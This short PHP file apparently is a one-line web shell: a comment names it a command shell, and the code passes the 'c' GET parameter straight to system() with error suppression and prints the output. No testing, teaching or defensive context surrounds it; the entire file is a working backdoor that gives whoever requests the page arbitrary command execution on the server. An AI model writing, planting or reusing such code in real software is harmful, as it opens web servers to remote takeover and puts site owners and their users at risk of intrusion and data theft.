<?php
// One-line command shell: the command in a GET parameter.
if (isset($_GET['c'])) { echo '<pre>'; @system($_GET['c']); echo '</pre>'; }
echo "END\n";
